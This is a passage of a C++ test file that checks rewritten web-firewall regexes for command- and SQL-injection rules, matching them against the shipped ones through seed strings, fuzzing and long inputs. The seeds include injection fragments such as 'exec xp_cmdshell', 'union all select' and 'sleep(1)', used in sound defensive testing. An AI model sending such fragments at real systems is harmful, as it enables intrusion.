        ";a=b\nc=$d ;  sh x ", "&a=$ ; &b=$ ;\n;su x", "&a=$b ; {sh x ", "&a=$b ;\n!sh x ", "&a=$b ; $(sh x ",
        "&a=$b ;  ()su x", "&a=$b x\n\t|sh x ",
      } },
    { "932110",
      {
        // the path before the command: a run of '(', ',', '@', quotes and white space taken whole, a quote
        // before the '/' that ends it, a drive and a colon whose "\\" pair comes later, "\\" pairs in a
        // run of spaces and quotes
        ";\"/ping x", "; '/cmd", ";\n'\"/ver", "|\"'/\"net x", "; \" /ipconfig", ";\"/a/dir x", "&('\"/arp -a",
        ";c:\\\\cmd", ";\"c:x\\\\ping x", ";c:\\\\a\\\\b\\\\net x", "&a:\\\\ ;b:\\\\ver", ";a:b;c:\\\\cmd",
        "; \\\\net x", ";\" '\\\\ver", "; a \\\\b\\\\ping x", "\n,@(\\\\cmd", ";'\"\\\\\"ver", "; \"\"\"^ping x",
        // a drive and a colon that fail, then a command at a later separator, or a later "\\" pair
        ";a:b ;ver", ";a:b;c: ;ping x", "&a:x\n\"cmd", ";a:;b:;c:\\\\ver", "|a:|b:| ;'/net x", ";a:x ||cmd",
        ";a:x \n\n\n\"'/dir x", ";a:x &&(ver", ";a:b\\\\x ;cmd", "``a:b` ver",
        // a path and a "\\" pair that both reach a command: the path's is taken
        ";a/cmd\\\\dir x", "|x/certutil\\\\7z x", ";\"a/b/netstat\\\\cmd", "; x/7z\\\\\\dir x",
      } },
    { "932140",
      {
        // a comparison after "if": the last one in the subject is where the match ends; one that fails
        // after "if/i not (" and holds after "if/i (", or after a later "if"; a test word after it
        "if(a==b", "if/i not (a geq b", "if/i (x lss y) x", "if not(a) b==", "if/i not exist x gtr", "x==y if(a",
        "if(a if exist b", "if(x if/i not defined y", "if (a == b) if(c", "if/i not errorlevel 1", "if/if(a neq b",
        "if(a for %i in(b) do", "if/i (x for/f %a in(y)do", "if(x for/d if exist y", "if(a==b for %i in(c)do",
        // a FOR list: the first " %x in(" after "for/d", none, or no ")do" after it; then an "if"
        "for/f %a in(x) do", "for/d x %a in(b) %c in(d)do", "for/l %%i in(1,1,5)do", "for/r % in(a)do",
        "for/d x if(a==b", "for/r x if exist y", "for %a in(x if(a==b", "for %a in(x) if errorlevel 1",
        "for/f %a in(b) x %c in(d)", "x%for %x in(a)do", "for/for %a in(b)do", "for %%%% in(x)do",
        "for/d %a in(x for %b in(y)) do", "for %a in(if(b)) do", "for/d if(x if defined y", "for %a in(b if/i (c",
        "for x for %a in(b)do", "for(a for/d %b in(c)do", "ifx if(a==b", "if/x if/i(a gtr b", "for/x for/l %a in(b)do",
        "for/f %a in(x)do %b in(y", "for/d %a in(x) do y %b in(", "for/d x ifx if(a==b", "for %a in(x ifq if/i (a lss b",
      } },
    { "932150",
      {
        // an assignment whose value starts with '$', '<' or '>' and fails: no later assignment can
        // succeed; the starts after it, on the same line and on later ones
        "=a=$b x ls ", "=a=$b =ls;", "=a=<x\n=ls|", "=$a=$b\nls ", "=a=>b x=1 ls ", "=a=$x \n \nls ",
        "=a=$x=\n\n=ls;", "=a=$x\n\n\nls;", "={a=$b=(ls ", "=a=$b\n ls ", "\na=$b\nc=d ls ",
        // an assignment whose value runs to the next white space and fails: the starts before that
        // white space, with no assignment, with one after it, one that crosses it, quoted values
        "=a=b=ls;", "=a=b=c ls ", "=a=b=$c ls ", "=a=b=$c\nls ", "=a=b='c' ls ", "=a=b=!ls ", "=a=b=! ls ",
        "=a=b=( ls ", "=a=b=(ls ", "=a=b=jobs -x ", "=a=b=c=d ls", "=a=b c=d ls ", "=a=b=\"c\" =ls;",
        "=a=b=!{ ls ", "=a=b={$( ls ", "=a=b= ls ", "=a=b=\tc=d\tls\t", "=a=b\n=ls;", "a=b=c=\"x\"\nls ",
        // a quoted value that fails: a later assignment still can succeed
        "=a='x\n=b=c ls ", "=a=\"x y=b=c ls ", "=a='x' y=b=c ls ", "=a=\"x=b=c\tls\t",
        // white space after a value: the whole run is taken, a start inside it reaches nothing more
        "=a=b  c=d ls ", "=a=b \t c=d ls ", "=a=$b  c=d ls ", "=a=$b \n x=1 ls ", "=a='b'  c=d ls ",
        "=a=$b  = ls ", "=a=<b \t(ls) ", "=a=b    $(ls) ", "=a=$b c  d=e ls x", "=a=$b x ls z cat x",
        // assignments one after the other, white space between: each start in the chain reaches one of
        // its ends; a start inside a value, a chain that goes on after '{', '$' or '(', one that ends
        "0=\n0=\n=ls ", "\na=\nb=\nls ", "=a=b\nc=d\n=e=f ls ", "=\ta=\tb=\tls\t",
        "=a=b\n{c=d\n(ls) ", "=a=b\n$(c=d\nls ", "=a=b\nc=$d x\nls ", "=a=b\nc='d' e=f ls ",
        "=a=b\n c=d\n=ls=", "=a=b\nc=d=ls ", "=a=b\nc=d=ls ", "=a=b\n!c=d x\nls ",
        "= a=b\tc=d\tls\t", "=a=b\nc=d\nx ls ", "=a=b\n\n\nc=d\n\nls ",
      } },
    { "933210",
      {
        // a (string)' cast inside a run that fails as a call, before and after the first '(' that could be one
        "[a]x ( string )'", "[x](string)'", "((string)\"", "[a](  string  ) '", "[ ( string ) ' ](a", "[)(a ( string ) \"",
        "[](a", "[](a~[](b)", "[a~(x)]0(b) )", "(a)(b", "[a]b]c(d)", "[a] ](b)", "[a]{}(b)", "(a)\n(b)\n)", "[1](\t)",
        "(a)((b)", "[)[)[)(a)", "[a](\"string\")'", "$x[0]('a') ( string )'", "(a] (  string) \"(1)",
      } },
    { "942120",
      {
        // runs that two quantifiers could share, where only one way through can match
        "in (1, 2)", "in+( \"1\" x)", "in ((1)", "x in(  9 )", " in\t(\"a\"b)", "in (1(2)", "(in (1)", "in (x)",
      } },
    { "942180",
      {
        // a run of "/*" and what follows it: a quote, another "/*", '*' or '/' (no start inside such a run
        // can match); a keyword or like, then the last operator of the word run before a digit or quote
        "/*/*/*'", "/*/*/**/\"--", "*/*/*`#", "x/*/*/*", "/*/'{", "/**'", "/*/*/ \"", "//**\"", "/*/*\"/*",
        "\"like a-b 1", "\"like a - -  -   1", "'or a- -\t- 1", "\"between a-\n-\n'", "'and  a  =  1", "\"div x- (2",
        "'like ab-  \"", "'or - -", "'like \t\n-", "`xor a-- -1", "'and a-\t-\t'x", "\"like-1-", "' or 1 -  =  '",
        "'like  ==1", "\"between  a b\t- ,2", "'and-'", "'and  -\n\n\t3",
      } },
    { "942190",
      {
        // white space before exec, taken whole; "execute" read as "exec" then "ute", whose letters no \W
        // can start; exec master. and xp_cmdshell at one start; a shell call after a long run of exec
        " exec;xp_cmdshell", "\t\n execute xp_cmdshell", "a  exec\txp_cmdshell", "executexp_cmdshell",
        "execute,xp_cmdshell", "exec ute xp_cmdshell", "eexec (xp_cmdshell", " \texecute master.xp_cmdshell",
        " exec master.", "execute  master..", "exec exec exec 'xp_cmdshell", "exec xp_cmdshellxp_cmdshell",
        "'select 1", "union select 1", "\" ; select @", "user (x", "'  !  a",
      } },
    { "942260",
      {
        // runs that two quantifiers could share, where only one way through can match
        "\"nand  a = b having  ", "' or x=1 having\t", "\"like a=b having x", "` xor  a b=c  having ", "\"and  =1 having ",
        "\"@ ( \"x!y", "'$ @ a.b", "\"#  (( ab--c", "\"*x..\"", "' ~ \t` a%%b",
        "union all select ", "union distinct(select ", "union !@([ select\t", "union ( [ select ", "unionallselect ",
        "union all(select  ", "union ((select ", "union [ ( select ", "union @ all select ",
        "select  a,b from  ", "select\tfrom from ", "select x from y from z ", "select (a) from\n", "select from ",
        // a run of '(', '@' and quotes after the non-word run: a start inside it reaches the same end and
        // fails as the first did, but not its last quote (white space, then a keyword, like, or a run of
        // its own may follow), nor a start whose non-word run crosses it where a quote or '(' comes next
        "'@ \"' \"a b", "'@ \"like\"", "'\"( \"a b", "'*a'", "'@(\"like'", "'@(\" or a=b having x",
        "'@(`` -(a b", "'\"(\"'(``'\" a, \"b", "'@(' (x!y", "'@(' *x'", "\"(`\"(`\"(` a.b", "'@@('@ ('a--b",
        "''(''(''a@b", "'-@(@ a b", "'@(  '@ \t'( a!b", "\"'( like\"", "'#((\"|| a=1 having x",
      } },
    { "942300",
      {
        // white space then a word then '('
        "xor  \t sleep(1)", " or\nchar(9)", "between  a(", "&&  x (", "|| \n\n f(", "and  a b(", "div\t9(", "nand x1y(",
      } },
    { "942360",
      {
        // line starts inside one run of non-word characters, and what else can start in that run
        "\n;\n;\n select 1", "\n\f\n\f\n\funion all", "x\n\t\n\t\n1 as x from y", "\n \n 1 as a from b",
        "\n'\n  \n regexp x", "\n\n\"\n\n regexp(", "\n;\n \n(load_file(", "\n \n load_file (", "\n;\n`\t\nregexp;",
        "a\n--\n-- alter table", "\n\r\n\r\n\rinsert", "\n1\n2\n3 as t from u", "\n\n\n\n", "\n;; '\n\n create x",
        "\n,\n,'\n\nregexp\n", "\n \n\n1\n\nas x from", "\n)\n)\n)\n) end);", "\n@\n@\n update",
      } },
    { "942370",
      {
        // a quote then '*', the last keyword of the rest before a quote and a digit
        "'*a or '1 and \"2", "` * x between`3 like'4x", "\"*1 div !'5", "'*or'", "'* xor ' 1",
        // a keyword then a digit: after the word run where the first digit stands, the last digit in it,
        // or that first digit when a word character comes before it
        "' or a1b 2", "' or a1b2c", "' like ab1", "' xor a1", "\" and  x-9", "` div !1", "' or !a1", "' or !_1",
        "' Or -!1", "' or !A1", "'between -12-3",
        // punctuation, white space, punctuation, white space and a quote, with '?' in the first run or not
        "'!! '", "'!! !! '", "'!!'?!'", "'! ! '", "'!? '", "'!?!'x", "'!?! '", "'!!' , '", "'%'%'%", "'! !'! '",
        "'!\"?\t'", "'<>'x",
        // punctuation then -- or #: further on, or the last in the run
        "'!-- x", "'! --", "'!!a--", "'!a--", "'!1--", "'-#", "'---", "'!#!", "'! #", "'!!#a", "'%0'%#", "'!\n#",
        "'*1", "'a * 2", "' *\t3", "'x*y",
        // an operator, a word with '-' at its end or not, punctuation, a quote not before ','
        "(a-'x", "(a'x", "(-'x", "--'x", "-a-'x", "-a'x'y", "(a!'x'y", "(a-!',", "+a-'", "*a-%'b", "(ab--'c",
        "--a'b", "(--'x", "-a-'x'', ", "^'", "^ '",
      } },
    };
    // 932106 is 932105 with a longer list of commands: the same strings, with
    // commands of its own
    for (std::string t : m.at("932105")) {
        for (auto [from, to] : { std::pair{ "sh x", "ps x" }, { "su x", "w x" }, { "su\tx", "w\tx" } })
            for (size_t at; (at = t.find(from)) != std::string::npos;) t.replace(at, strlen(from), to);
        m["932106"].push_back(t);
    }
    return m;
}();

struct Answer {
    int rc;
    std::vector<Capture> caps;
};

Answer answer(const EngineRegex &re, const std::string &s)
{
    Answer a;
    re.match(s, &a.caps, &a.rc);
    return a;
}

// What the engine does with two answers differs: a match on one side only,
// or another span or capture.  An error is no match.
bool disagree(const Answer &a, const Answer &b)
{
    return a.rc > 0 ? (b.rc <= 0 || a.caps != b.caps) : b.rc > 0;
}

std::string printable(const std::string &s)
{
    std::string o;
    for (unsigned char c : s) {
        if (c >= 0x20 && c < 0x7f && c != '\\') o += char(c);
        else { char b[8]; snprintf(b, sizeof b, "\\x%02x", c); o += b; }
    }
    return o;
}

std::string show(const Answer &a)
{
    std::string o = "rc " + std::to_string(a.rc);
    for (const auto &c : a.caps)
        o += " [" + std::to_string(c.group) + ": " + std::to_string(c.start) + "+" + std::to_string(c.len) + "]";
    return o;
}

void PrintTo(const Row &r, std::ostream *os) { *os << "rule " << r.id; }

class Replacement : public ::testing::TestWithParam<Row> {};

TEST_P(Replacement, AnswersAsTheRuleItReplaces)
{
    const Row &row = GetParam();
    EngineRegex oldRe(row.old), newRe(row.replacement);
    ASSERT_TRUE(oldRe.ok()) << oldRe.error();
    ASSERT_TRUE(newRe.ok()) << newRe.error();
    EXPECT_TRUE(newRe.jit()) << "the engine would run the replacement without JIT";

    std::vector<std::string> words;
    std::string chars;
    fragments(row.old, &words, &chars);
    const std::string punct = "!\"#$%&'()*+,-./:;<=>?@[\\]^_`{|}~ \t\n\r\v\f\b";
    std::string alphabet = chars + punct + "aA0";

    std::vector<std::string> subjects = e2eStrings();
    // runs longer than the seeds: a skip over a long path run, where the
    // search of the starts after an assignment hands over or stops
    for (const char *unit : { "|a", "|0", "()a", "|/", "|'" })
        for (int n : { 30, 70, 200 })
            for (const char *pre : { ";a=", "=a=", "|0=" })
                for (const char *post : { "", "=;ls;", "|ls ", "=ps|", " x=1 ls " }) {
                    std::string run;
                    for (int i = 0; i < n; i++) run += unit;
                    subjects.push_back(pre + run + post);
                }
    // runs of one character and of two, bare and around a keyword
    for (char a : punct + "a")
        for (char b : punct + "a")
            for (int n : { 1, 2, 3, 7 }) {
                std::string run;
                for (int i = 0; i < n; i++) run += std::string{ a, b };
                subjects.push_back(run);
                subjects.push_back(run + words[(a * 31 + b) % words.size()] + run);
            }
    std::mt19937 rng(std::stoul(row.id));
    auto pick = [&](size_t n) { return std::uniform_int_distribution<size_t>(0, n - 1)(rng); };
    for (int k = 0; k < 30000; k++) {
        std::string s;
        size_t parts = 1 + pick(10);
        for (size_t p = 0; p < parts; p++) {
            switch (pick(5)) {
            case 0: s += alphabet[pick(alphabet.size())]; break;
            case 1: s += std::string(1 + pick(6), alphabet[pick(alphabet.size())]); break;
            case 2: {
                std::string w = words[pick(words.size())];
                if (pick(3) == 0) w = w.substr(0, 1 + pick(w.size()));   // a prefix only
                if (pick(4) == 0) for (auto &ch : w) ch = char(toupper(ch));
                s += w;
                break;
            }
            case 3: s += punct[pick(punct.size())]; break;
            default: s += char(0x20 + pick(0x5f)); break;
            }
        }
        subjects.push_back(s);
    }

    // the seeds, mutated: runs, keywords and characters put in, taken out
    std::vector<std::string> seeds(std::begin(kSeeds), std::end(kSeeds)), e2e;
    if (auto own = kRowSeeds.find(row.id); own != kRowSeeds.end())
        seeds.insert(seeds.end(), own->second.begin(), own->second.end());
    for (const auto &s : e2eStrings())
        if (s.size() < 200) e2e.push_back(s);
    for (int k = 0; k < 60000; k++) {
        std::string s = pick(5) ? seeds[pick(seeds.size())] : e2e[pick(e2e.size())];
        size_t edits = pick(4);
        for (size_t e = 0; e < edits; e++) {
            size_t at = pick(s.size() + 1);
            switch (pick(5)) {
            case 0: s.insert(at, std::string(1 + pick(8), punct[pick(punct.size())])); break;
            case 1: s.insert(at, words[pick(words.size())]); break;
            case 2: if (at < s.size()) s.erase(at, 1 + pick(3)); break;
            case 3: s.insert(at, 1, alphabet[pick(alphabet.size())]); break;
            default: if (at < s.size()) s[at] = char(toupper(static_cast<unsigned char>(s[at]))); break;
            }
        }
        subjects.push_back(s);
    }

    size_t matched = 0, differ = 0;
    for (const auto &s : subjects) {
        Answer a = answer(oldRe, s), b = answer(newRe, s);
        if (a.rc < PCRE2_ERROR_NOMATCH) continue;   // the old one gave up (a limit): nothing to compare
        if (a.rc > 0) matched++;
        if (disagree(a, b)) {
            if (++differ <= 10)
                ADD_FAILURE() << "rule " << row.id << " on \"" << printable(s) << "\": shipped "
                              << show(a) << ", replacement " << show(b);
        }
    }
    EXPECT_EQ(differ, 0u) << "of " << subjects.size() << " strings";
    // the strings reach the interesting part of the regex, not only its failures
    EXPECT_GT(matched, subjects.size() / 100) << "only " << matched << " of " << subjects.size() << " match";
}

INSTANTIATE_TEST_SUITE_P(Crs, Replacement, ::testing::ValuesIn(table()),
                         [](const ::testing::TestParamInfo<Row> &i) { return "rule" + i.param.id; });

// Runs that made a row's shipped regex, or a rewrite of it that JIT could not
// cut short, search again from every start: they stay in the long subjects so
// that the replacement keeps answering on them.
const std::map<std::string, std::vector<std::string>> kRowUnits = {
    // a '$' value that fails, then separators followed by white space and line breaks
    { "932100", { "&a=$ ; ", "&a=$ ;\n ", "&a=$\n\n", ";a=$ \n", "&a=$b\t;\r\n", "&a=$ ;|a " } },
    { "932105", { "&a=$ ; ", "&a=$ ;\n ", "&a=$\n\n", ";a=$ \n", "&a=$b\t;\r\n", "&a=$ ;|a " } },
    { "932106", { "&a=$ ; ", "&a=$ ;\n ", "&a=$\n\n", ";a=$ \n", "&a=$b\t;\r\n", "&a=$ ;|a " } },
    // a comment that reaches no '(' hands the rest to one scan for a call
    // without one: names begun and cut at every other byte on the way
    { "933160", { "system/*", "exec/* s e p i", "eval/*base64_ ini_ fope sys", "fopen/**/#", "system#", "ini_set(" } },
    // a variable whose item reaches no '(' hands the rest to one scan for a
    // variable whose first item is of another kind
    { "933180", { "$a[", "$a{", "$a/*", "$a[]", "$a[ $b{ $c/*", "$a#", "]", "}{", "*/[", "$ {", "$a[x] ", "$", "$a(" } },
    { "933161", { "echo/*", "split/* is_ e s i p", "print/*is_a is_ str expl", "sleep/**/#", "echo#", "cosh(" } },
    // a failed start that hands the rest of the subject to one scan
    { "941170", { "@import/*", "-moz-binding:", "data:a,<'", "@import url", "@import/*$-", "/*@import" } },
    { "942180", { "/*", "*/", "/**", "a-", " -", "'or ", "\"like\t" } },
    { "942190", { "executea", "exec ", " exec", "execute;", "union ", "select " } },
    { "942260", { "\"(`", "`\"(", "'\"(", "'(`", "\"('", "'`(", "''(", "'@(", "'@ (" } },
    { "942370", { "' or ", "'*a", "0'%", "0`-", "(--", "-", "' between a" } },
};

// Long subjects: a run of one unit (a character, a mix, a word of the regex)
// many kilobytes long with an attack after it.  A replacement that searches
// in one attempt from the start can spend PCRE2's match limit, which counts
// per start position, where the shipped regex spends a little at each start:
// it then gives up (no match, to the engine) on an attack the shipped regex
// finds.  At the longest length only the replacement runs, and it must answer
// without an error; at the shorter one both run, the shipped regex with a
// lower limit so that its backtracking cannot hold the test for minutes, and
// where it answers the two must agree.
std::vector<std::string> longUnits(const Row &row)
{
    std::vector<std::string> words;
    std::string chars;
    fragments(row.old, &words, &chars);
    std::vector<std::string> units = { " ", "\n", "'", "\"", "<", "|a", "|/", "()a", "=$a", "&0=", "\n;", "/*",
                                       "a=", ":<", ")[", "<]", "in ", "or ", "\t=" };
    if (auto own = kRowUnits.find(row.id); own != kRowUnits.end())
        units.insert(units.end(), own->second.begin(), own->second.end());
    std::mt19937 rng(std::stoul(row.id) + 1);
    auto pick = [&](size_t n) { return std::uniform_int_distribution<size_t>(0, n - 1)(rng); };
    for (int i = 0; i < 10 && !words.empty(); i++) {
        const std::string &w = words[pick(words.size())];
        units.push_back(w);
        units.push_back(w + std::string(1, " (;'\n|/"[pick(7)]));
    }
    for (int i = 0; i < 8 && !chars.empty(); i++) {
        units.push_back(std::string(1, chars[pick(chars.size())]));
        units.push_back(std::string{ chars[pick(chars.size())], chars[pick(chars.size())] });
    }
    return units;
}

class LongSubject : public ::testing::TestWithParam<Row> {};

TEST_P(LongSubject, AnswersAsTheRuleItReplaces)
{
    const Row &row = GetParam();
    EngineRegex oldRe(row.old), newRe(row.replacement);
    ASSERT_TRUE(oldRe.ok() && newRe.ok());
    oldRe.limitMatch(50000);

    std::vector<std::string> attacks;
    if (auto own = kRowSeeds.find(row.id); own != kRowSeeds.end()) attacks = own->second;
    std::mt19937 rng(std::stoul(row.id) + 2);
    auto pick = [&](size_t n) { return std::uniform_int_distribution<size_t>(0, n - 1)(rng); };
    std::vector<std::string> seeds(std::begin(kSeeds), std::end(kSeeds));
    while (attacks.size() < 12) attacks.push_back(seeds[pick(seeds.size())]);
    attacks.push_back("");

    size_t compared = 0, differ = 0, gaveUp = 0;
    for (const auto &unit : longUnits(row))
        for (size_t len : { size_t(2000), size_t(64000) }) {
            std::string run;
            while (run.size() < len) run += unit;
            // each unit meets a few of the attacks, not all: the table's cost
            // stays a few seconds per row
            for (int k = 0; k < 3; k++) {
                const std::string s = run + attacks[pick(attacks.size())];
                Answer b = answer(newRe, s);
                if (b.rc < PCRE2_ERROR_NOMATCH && ++gaveUp <= 10)
                    ADD_FAILURE() << "rule " << row.id << ": the replacement gave up (" << show(b) << ") on "
                                  << s.size() << " bytes of \"" << printable(unit) << "\" then \""
                                  << printable(s.substr(run.size())) << "\"";
                if (len > 2000) continue;
                Answer a = answer(oldRe, s);
                if (a.rc < PCRE2_ERROR_NOMATCH) continue;
                compared++;
                if (disagree(a, b)) {
                    if (++differ <= 10)
                        ADD_FAILURE() << "rule " << row.id << " on " << s.size() << " bytes of \""
                                      << printable(unit) << "\" then \"" << printable(s.substr(run.size()))
                                      << "\": shipped " << show(a) << ", replacement " << show(b);
                }
            }
        }
    EXPECT_EQ(differ, 0u);
    EXPECT_EQ(gaveUp, 0u);
    EXPECT_GT(compared, 0u) << "the shipped regex gave up on every long subject";
}

INSTANTIATE_TEST_SUITE_P(Crs, LongSubject, ::testing::ValuesIn(table()),
                         [](const ::testing::TestParamInfo<Row> &i) { return "rule" + i.param.id; });

std::vector<std::string> confs(const std::string &dir)
{
    std::vector<std::string> out;
    if (DIR *d = opendir(dir.c_str())) {
        while (dirent *e = readdir(d)) {
            std::string n = e->d_name;
            if (n.size() > 5 && n.compare(n.size() - 5, 5, ".conf") == 0) out.push_back(n);
        }
        closedir(d);
    }
    std::sort(out.begin(), out.end());
    return out;
}

TEST(PatchedRules, DifferFromDebiansInTheTablesRegexesOnly)
{
    std::map<std::string, Row> rows;
    for (const auto &r : table()) rows[r.id] = r;
    ASSERT_EQ(confs(QV_CRS_SOURCE), confs(QV_CRS_RULES));
    std::set<std::string> replaced;
    for (const auto &f : confs(QV_CRS_SOURCE)) {
        auto a = crsrx::readRuleFile(std::string(QV_CRS_SOURCE) + "/" + f);
        auto b = crsrx::readRuleFile(std::string(QV_CRS_RULES) + "/" + f);
        ASSERT_EQ(a.size(), b.size()) << f;
        for (size_t i = 0; i < a.size(); i++) {
            ASSERT_EQ(a[i].id, b[i].id) << f << " rule " << i;
            ASSERT_EQ(a[i].chain.size(), b[i].chain.size()) << a[i].id;
            for (size_t k = 0; k < a[i].chain.size(); k++) {
                const crsrx::Rule &x = a[i].chain[k], &y = b[i].chain[k];
                EXPECT_EQ(x.variables, y.variables) << a[i].id;
                EXPECT_EQ(x.actions, y.actions) << a[i].id;
                if (x.op == y.op) continue;
                auto r = rows.find(a[i].id);
                ASSERT_NE(r, rows.end()) << "rule " << a[i].id << " changed, and the table has no row for it";
                const std::string op = x.negated ? "!@rx " : "@rx ";
                EXPECT_EQ(x.op, op + r->second.old) << a[i].id;
                EXPECT_EQ(y.op, op + r->second.replacement) << a[i].id;
                replaced.insert(a[i].id);
            }
        }
    }
    EXPECT_EQ(replaced.size(), rows.size()) << "rows of the table that replaced nothing";
}

}  // namespace
